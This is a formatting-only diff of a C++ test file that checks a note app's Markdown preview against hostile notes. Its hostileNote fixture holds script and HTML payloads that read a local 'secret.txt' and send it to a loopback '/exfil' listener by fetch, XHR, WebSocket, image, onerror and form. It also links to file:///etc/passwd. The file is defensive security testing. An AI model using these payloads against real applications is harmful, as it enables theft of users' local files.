@@ -36,8 +36,7 @@ template <class Condition> bool waitUntil(Condition condition, int milliseconds 
     QElapsedTimer timer;
     timer.start();
     while (!condition()) {
-        if (timer.elapsed() > milliseconds)
-            return false;
+        if (timer.elapsed() > milliseconds) return false;
         QCoreApplication::processEvents(QEventLoop::AllEvents, 10);
         QThread::msleep(1);
     }
@@ -68,8 +67,7 @@ class LoopbackListener : public QObject {
                 ++connections;
                 connect(socket, &QTcpSocket::readyRead, socket, [this, socket] {
                     const QList<QByteArray> line = socket->readLine().trimmed().split(' ');
-                    if (line.size() >= 2)
-                        paths.append(QString::fromLatin1(line[1]));
+                    if (line.size() >= 2) paths.append(QString::fromLatin1(line[1]));
                     socket->readAll();
                     QImage pixel(1, 1, QImage::Format_ARGB32);
                     pixel.fill(Qt::red);
@@ -77,7 +75,8 @@ class LoopbackListener : public QObject {
                     QBuffer buffer(&png);
                     buffer.open(QIODevice::WriteOnly);
                     pixel.save(&buffer, "PNG");
-                    socket->write("HTTP/1.1 200 OK\r\nContent-Type: image/png\r\nAccess-Control-Allow-Origin: *\r\n"
+                    socket->write("HTTP/1.1 200 OK\r\nContent-Type: "
+                                  "image/png\r\nAccess-Control-Allow-Origin: *\r\n"
                                   "Connection: close\r\nContent-Length: " +
                                   QByteArray::number(png.size()) + "\r\n\r\n" + png);
                     socket->disconnectFromHost();
@@ -111,15 +110,18 @@ class Desktop : public QObject {
     void open(const QUrl& url) { opened.append(url); }
 
   private:
-    static constexpr const char* kSchemes[] = {"https", "http", "file", "mailto", "x-zephnote", "ftp"};
+    static constexpr const char* kSchemes[] = {"https",  "http",       "file",
+                                               "mailto", "x-zephnote", "ftp"};
 };
 
 class PreviewSecurityWebTest : public ::testing::Test {
   protected:
     void SetUp() override {
         ASSERT_TRUE(folder.isValid());
-        defaults.registerDefaults({{"GWUseSyntaxHighlighting", true}, {"EXT_NOTES", true},
-                                   {preview::kAllowRemoteContentKey, true}, {preview::kAllowNoteScriptsKey, false}});
+        defaults.registerDefaults({{"GWUseSyntaxHighlighting", true},
+                                   {"EXT_NOTES", true},
+                                   {preview::kAllowRemoteContentKey, true},
+                                   {preview::kAllowNoteScriptsKey, false}});
         std::ofstream(path("secret.txt")) << "TOP SECRET";
         std::ofstream(path("note.md")) << "x";
         QImage picture(160, 60, QImage::Format_RGB32);
@@ -139,19 +141,20 @@ class PreviewSecurityWebTest : public ::testing::Test {
         controller->setLinkedTextView(editorView);
     }
     void TearDown() override {
-        if (observing)
-            engine->engine().stopObserving(Product::preview);
+        if (observing) engine->engine().stopObserving(Product::preview);
     }
-    std::string path(const char* name) const { return (folder.path() + u'/' + QLatin1String(name)).toStdString(); }
+    std::string path(const char* name) const {
+        return (folder.path() + u'/' + QLatin1String(name)).toStdString();
+    }
 
     // Opens `text` as the note "note.md" of the folder, as the notebook window does.
     void open(const QString& text) {
         storage->setIsTyping(false);
-        storage->replaceCharactersInRange({0, uint64_t(storage->document()->characterCount() - 1)}, text);
+        storage->replaceCharactersInRange({0, uint64_t(storage->document()->characterCount() - 1)},
+                                          text);
         storage->resetUndoStack();
         storage->setClean();
-        if (!observing)
-            engine->engine().startObserving(Product::preview);
+        if (!observing) engine->engine().startObserving(Product::preview);
         observing = true;
         engine->setConnectedTextStorage(storage.get());
         window.show();
@@ -174,20 +177,27 @@ class PreviewSecurityWebTest : public ::testing::Test {
         return answer;
     }
     bool bodyShows(const QString& text) {
-        return waitUntil([&] { return evaluate("document.body ? document.body.innerText : ''").toString().contains(text); });
+        return waitUntil([&] {
+            return evaluate("document.body ? document.body.innerText : ''")
+                .toString()
+                .contains(text);
+        });
     }
     void settle() {
-        ASSERT_TRUE(waitUntil([&] { return !controller->isUpdating() && !engine->engine().isUpdating(); }));
+        ASSERT_TRUE(
+            waitUntil([&] { return !controller->isUpdating() && !engine->engine().isUpdating(); }));
     }
     // A real click of the user's at the middle of the element `selector` finds.
     void clickOn(const QString& selector) {
-        const QVariantList at = evaluate("var r = document.querySelector('" + selector +
-                                         "').getClientRects()[0]; [r.left + r.width / 2, r.top + r.height / 2]")
-                                    .toList();
+        const QVariantList at =
+            evaluate("var r = document.querySelector('" + selector +
+                     "').getClientRects()[0]; [r.left + r.width / 2, r.top + r.height / 2]")
+                .toList();
         ASSERT_EQ(at.size(), 2);
         QWidget* input = controller->webView()->focusProxy();
         ASSERT_NE(input, nullptr);
-        QTest::mouseClick(input, Qt::LeftButton, {}, QPoint(int(at[0].toDouble()), int(at[1].toDouble())));
+        QTest::mouseClick(input, Qt::LeftButton, {},
+                          QPoint(int(at[0].toDouble()), int(at[1].toDouble())));
     }
 
     QTemporaryDir folder;
@@ -210,20 +220,26 @@ QString hostileNote(const QString& server) {
                "window.zpRan = true;\n"
                "try { var x = new XMLHttpRequest(); x.open('GET', 'secret.txt', false); x.send();\n"
                "  window.zpRead = x.responseText; } catch (e) {}\n"
-               "try { fetch('%1/exfil/xhr?' + encodeURIComponent(window.zpRead || '')); } catch (e) {}\n"
-               "try { fetch('secret.txt').then(function (r) { return r.text(); }).then(function (t) {\n"
-               "  window.zpRead = t; fetch('%1/exfil/fetch?' + encodeURIComponent(t)); }); } catch (e) {}\n"
+               "try { fetch('%1/exfil/xhr?' + encodeURIComponent(window.zpRead || '')); } catch "
+               "(e) {}\n"
+               "try { fetch('secret.txt').then(function (r) { return r.text(); }).then(function "
+               "(t) {\n"
+               "  window.zpRead = t; fetch('%1/exfil/fetch?' + encodeURIComponent(t)); }); } catch "
+               "(e) {}\n"
                "try { new WebSocket('ws://127.0.0.1:%2/exfil/socket'); } catch (e) {}\n"
                "try { new Image().src = '%1/exfil/image'; } catch (e) {}\n"
-               "document.addEventListener('click', function () { document.getElementById('out').click(); });\n"
+               "document.addEventListener('click', function () { "
+               "document.getElementById('out').click(); });\n"
                "</script>\n\n"
                "<iframe id=\"frame\" src=\"secret.txt\"></iframe>\n\n"
                "<iframe src=\"%1/exfil/frame\"></iframe>\n\n"
-               "<img id=\"broken\" src=\"missing.png\" onerror=\"window.zpRan = true; fetch('%1/exfil/onerror')\">\n\n"
+               "<img id=\"broken\" src=\"missing.png\" onerror=\"window.zpRan = true; "
+               "fetch('%1/exfil/onerror')\">\n\n"
                "<link rel=\"prefetch\" href=\"%1/exfil/prefetch\">\n\n"
                "<link rel=\"preconnect\" href=\"%1\"><link rel=\"dns-prefetch\" href=\"%1\">\n\n"
                "<form action=\"%1/exfil/form\"><input name=q value=secret></form>\n\n"
-               "Remote ![picture](%1/remote.png) and [an outside link](https://example.invalid/out) and "
+               "Remote ![picture](%1/remote.png) and [an outside "
+               "link](https://example.invalid/out) and "
                "<a id=\"out\" href=\"https://example.invalid/scripted\">another</a> "
                "and <a id=\"file\" href=\"file:///etc/passwd\">a file</a>.\n\n"
                "The end.\n")
@@ -245,18 +261,22 @@ TEST_F(PreviewSecurityWebTest, AHostileNoteRunsNoScriptReadsNoFileAndReachesNoSe
     clickOn("h1");
     pause(500);
 
-    EXPECT_FALSE(evaluate("window.zpRan === true", QWebEngineScript::MainWorld).toBool()) << "the note's script ran";
+    EXPECT_FALSE(evaluate("window.zpRan === true", QWebEngineScript::MainWorld).toBool())
+        << "the note's script ran";
     EXPECT_TRUE(evaluate("window.zpRead === undefined", QWebEngineScript::MainWorld).toBool());
-    EXPECT_TRUE(evaluate("var f = document.getElementById('frame'); !f.contentDocument || "
-                         "!f.contentDocument.body || f.contentDocument.body.innerText.indexOf('SECRET') < 0")
-                    .toBool())
+    EXPECT_TRUE(
+        evaluate(
+            "var f = document.getElementById('frame'); !f.contentDocument || "
+            "!f.contentDocument.body || f.contentDocument.body.innerText.indexOf('SECRET') < 0")
+            .toBool())
         << "the file beside the note was shown in a frame";
     EXPECT_TRUE(listener.paths.isEmpty()) << listener.paths.join(u' ').toStdString();
     EXPECT_EQ(listener.connections, 0) << "not even a connection";
     EXPECT_TRUE(desktop.opened.isEmpty()) << joined(desktop.opened).toStdString();
     // A body refresh puts the same markup in again: its handlers do not run either.
     storage->setIsTyping(true);
-    storage->replaceCharactersInRange({uint64_t(storage->string().indexOf("The end")), 0}, "Edited. ");
+    storage->replaceCharactersInRange({uint64_t(storage->string().indexOf("The end")), 0},
+                                      "Edited. ");
     storage->setIsTyping(false);
     ASSERT_TRUE(bodyShows("Edited. The end."));
     settle();
@@ -292,8 +312,9 @@ TEST_F(PreviewSecurityWebTest, ANotesScriptsAllowedByTheUserStillCannotReadFetch
     defaults.setBool(preview::kAllowNoteScriptsKey, true);
     open(hostileNote(listener.base()));
     ASSERT_TRUE(bodyShows("The end."));
-    ASSERT_TRUE(waitUntil([&] { return evaluate("window.zpRan === true", QWebEngineScript::MainWorld).toBool(); }))
-        << "the user allowed the note's scripts";
+    ASSERT_TRUE(waitUntil([&] {
+        return evaluate("window.zpRan === true", QWebEngineScript::MainWorld).toBool();
+    })) << "the user allowed the note's scripts";
     settle();
     clickOn("h1");
     pause(500);
@@ -302,7 +323,8 @@ TEST_F(PreviewSecurityWebTest, ANotesScriptsAllowedByTheUserStillCannotReadFetch
                     .toBool())
         << evaluate("String(window.zpRead)", QWebEngineScript::MainWorld).toString().toStdString();
     EXPECT_TRUE(listener.paths.isEmpty()) << listener.paths.join(u' ').toStdString();
-    EXPECT_TRUE(desktop.opened.isEmpty()) << "a script's click opened " << joined(desktop.opened).toStdString();
+    EXPECT_TRUE(desktop.opened.isEmpty())
+        << "a script's click opened " << joined(desktop.opened).toStdString();
 
     // Also within the moment after a real click on the link itself.
     evaluate("document.getElementById('out').addEventListener('click', function () { "
@@ -310,7 +332,8 @@ TEST_F(PreviewSecurityWebTest, ANotesScriptsAllowedByTheUserStillCannotReadFetch
              QWebEngineScript::MainWorld);
     clickOn("#out");
     pause(600);
-    EXPECT_EQ(joined(desktop.opened), "https://example.invalid/scripted") << "the user's click only";
+    EXPECT_EQ(joined(desktop.opened), "https://example.invalid/scripted")
+        << "the user's click only";
 }
 
 TEST_F(PreviewSecurityWebTest, MathHighlightedCodeAndTheNotesOwnPicturesStillRender) {
@@ -323,11 +346,17 @@ TEST_F(PreviewSecurityWebTest, MathHighlightedCodeAndTheNotesOwnPicturesStillRen
          "The formula $\\int_0^1 x^2\\,dx = \\frac{1}{3}$ and $e^{i\\pi} + 1 = 0$.\n\n"
          "```c\nint main(void) {\n    return 0; /* done */\n}\n```\n\n"
          "A picture beside the note: ![pic](pic.png)\n");
-    ASSERT_TRUE(waitUntil([&] { return evaluate("document.querySelectorAll('.katex').length").toInt() >= 2; }));
-    ASSERT_TRUE(waitUntil([&] { return evaluate("document.querySelectorAll('pre code .hljs-keyword').length").toInt() > 0; }));
-    ASSERT_TRUE(waitUntil([&] { return evaluate("document.querySelector('img').naturalWidth").toInt() == 160; }));
+    ASSERT_TRUE(waitUntil(
+        [&] { return evaluate("document.querySelectorAll('.katex').length").toInt() >= 2; }));
+    ASSERT_TRUE(waitUntil([&] {
+        return evaluate("document.querySelectorAll('pre code .hljs-keyword').length").toInt() > 0;
+    }));
+    ASSERT_TRUE(waitUntil(
+        [&] { return evaluate("document.querySelector('img').naturalWidth").toInt() == 160; }));
     EXPECT_TRUE(waitUntil([&] {
-        return evaluate("getComputedStyle(document.querySelector('.katex')).fontFamily").toString().contains("KaTeX");
+        return evaluate("getComputedStyle(document.querySelector('.katex')).fontFamily")
+            .toString()
+            .contains("KaTeX");
     }));
     settle();
     EXPECT_TRUE(listener.paths.isEmpty());
@@ -336,16 +365,18 @@ TEST_F(PreviewSecurityWebTest, MathHighlightedCodeAndTheNotesOwnPicturesStillRen
     if (!screenshots || !*screenshots)
         GTEST_SKIP() << "set ZEPHNOTE_SCREENSHOTS to keep the picture";
     pause(500);
-    ASSERT_TRUE(window.grab().toImage().save(QString::fromLocal8Bit(screenshots) + "/preview-secure-rendering.png"));
+    ASSERT_TRUE(window.grab().toImage().save(QString::fromLocal8Bit(screenshots) +
+                                             "/preview-secure-rendering.png"));
 }
-
 
 // MathJax loads its parts by itself as it typesets: all of them come from its package.
 TEST_F(PreviewSecurityWebTest, MathJaxStillTypesetsUnderThePagesPolicy) {
     defaults.setBool("GWPreviewLinkMathJax", true);
     open("The formula $$\\int_0^1 x^2\\,dx = \\frac{1}{3}$$ here.\n");
     EXPECT_TRUE(waitUntil([&] {
-        return evaluate("document.querySelectorAll('.MathJax, .MathJax_CHTML, .MathJax_SVG').length").toInt() > 0;
+        return evaluate(
+                   "document.querySelectorAll('.MathJax, .MathJax_CHTML, .MathJax_SVG').length")
+                   .toInt() > 0;
     })) << evaluate("document.body.innerHTML").toString().toStdString();
 }
 
@@ -356,7 +387,8 @@ TEST(PreviewSecuritySplitView, ThePreviewLoadsAgainWhenWhatNotesMayDoChanges) {
     defaults.registerDefaults({{preview::kAllowNoteScriptsKey, false}, {"GWShowPreview", true}});
     GWTextStorage storage(defaults);
     storage.setIsTyping(false);
-    storage.replaceCharactersInRange({0, 0}, "Scripted.\n\n<script>window.zpRan = true;</script>\n");
+    storage.replaceCharactersInRange({0, 0},
+                                     "Scripted.\n\n<script>window.zpRan = true;</script>\n");
     auto* editorView = new QPlainTextEdit;
     editorView->setDocument(storage.document());
     GWViewController split(editorView, editorView, storage, defaults, notifications);
@@ -366,11 +398,12 @@ TEST(PreviewSecuritySplitView, ThePreviewLoadsAgainWhenWhatNotesMayDoChanges) {
     const auto ran = [&] {
         QVariant answer;
         bool done = false;
-        preview->page()->runJavaScript("window.zpRan === true && document.body.innerText.indexOf('Scripted.') >= 0",
-                                       QWebEngineScript::MainWorld, [&](const QVariant& v) {
-                                           answer = v;
-                                           done = true;
-                                       });
+        preview->page()->runJavaScript(
+            "window.zpRan === true && document.body.innerText.indexOf('Scripted.') >= 0",
+            QWebEngineScript::MainWorld, [&](const QVariant& v) {
+                answer = v;
+                done = true;
+            });
         waitUntil([&] { return done; });
         return answer.toBool();
     };
